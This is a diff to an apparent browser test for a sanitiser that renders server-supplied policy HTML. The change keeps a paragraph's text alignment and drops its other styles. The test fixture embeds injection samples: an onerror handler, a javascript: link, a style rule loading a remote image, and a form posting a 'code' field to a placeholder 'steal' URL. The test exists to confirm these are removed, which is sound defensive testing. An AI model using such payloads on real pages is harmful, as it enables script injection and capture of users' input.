@@ -162,7 +162,7 @@ test('a policy page shows the server HTML without its scripts, styles or forms',
             '<img src="x" onerror="window.hacked = 2"><a href="javascript:window.hacked = 3">链接</a>' +
             '<style>.policy-content{display:none}body{background:url(http://outside.invalid/b.png)}</style>' +
             '<form action="http://outside.invalid/steal"><input name="code"><button>同意</button></form>' +
-            '<p style="position:fixed;inset:0">条款尾</p>',
+            '<p style="position:fixed;inset:0;text-align:right">条款尾</p>',
         },
       }),
     }),
@@ -175,10 +175,13 @@ test('a policy page shows the server HTML without its scripts, styles or forms',
   await expect(content.locator('img')).not.toHaveAttribute('onerror');
   await expect(content.getByText('链接')).not.toHaveAttribute('href');
   await expect(content.locator('> div')).toHaveCSS('padding', '15px');
-  for (const tag of ['style', 'form', 'input', 'button', '[style]']) {
+  for (const tag of ['style', 'form', 'input', 'button']) {
     await expect(content.locator('> div').locator(tag)).toHaveCount(0);
   }
-  await expect(content.getByText('条款尾')).toBeVisible();
+  // A paragraph keeps its alignment and nothing else of its style.
+  const last = content.getByText('条款尾');
+  await expect(last).toHaveCSS('text-align', 'right');
+  await expect(last).toHaveCSS('position', 'static');
   expect(await page.evaluate(() => (window as { hacked?: number }).hacked)).toBeUndefined();
   await page.waitForTimeout(300);
   expect(fetched).toEqual([]);
